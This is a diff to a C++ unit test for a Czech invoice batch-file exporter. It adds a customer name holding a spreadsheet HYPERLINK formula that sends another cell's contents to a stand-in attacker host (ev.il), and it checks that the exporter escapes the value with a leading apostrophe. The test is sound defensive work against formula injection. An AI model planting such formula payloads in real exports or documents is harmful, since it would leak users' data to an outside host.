@@ -33,13 +33,15 @@ TEST(BatchFile, QuotesTextsAndCountsForeignInvoicesInTheirCurrency)
     home.set(Poh1::vystavena, Date(2026, 3, 1)).set(Poh1::variabil, "26100001").set(Poh1::icoodb, "25063677");
     Record credit(Poh1::table());
     credit.set(Poh1::mena, "EUR").set(Poh1::kcs, -250).set(Poh1::castka, -10).set(Poh1::dobropis, true);
+    credit.set(Poh1::nazodb, R"(=HYPERLINK("http://ev.il/?"&A2;"Klik"))"); // no spreadsheet may take it for a formula
 
     const QString file =
         fromCodePage(batchFile({home, credit}, {2, Date(2026, 3, 10)}, Date(2026, 3, 12)), CodePage::Windows1250);
-    EXPECT_EQ(file,
-              "\"00\";2;10.03.2026;;;;;;;1200.00\r\n"
-              "\"10\";2;20260312;\"CZK\";\"25063677\";20260301;;;\"26100001\";1210.00;\"Beta \"\"Stavby\"\" a.s.\"\r\n"
-              "\"20\";2;20260312;\"EUR\";\"\";;;;\"\";-10.00;\"\"\r\n");
+    EXPECT_EQ(
+        file,
+        "\"00\";2;10.03.2026;;;;;;;1200.00\r\n"
+        "\"10\";2;20260312;\"CZK\";\"25063677\";20260301;;;\"26100001\";1210.00;\"Beta \"\"Stavby\"\" a.s.\"\r\n"
+        "\"20\";2;20260312;\"EUR\";\"\";;;;\"\";-10.00;\"'=HYPERLINK(\"\"http://ev.il/?\"\"&A2;\"\"Klik\"\")\"\r\n");
 }
 
 } // namespace kolt
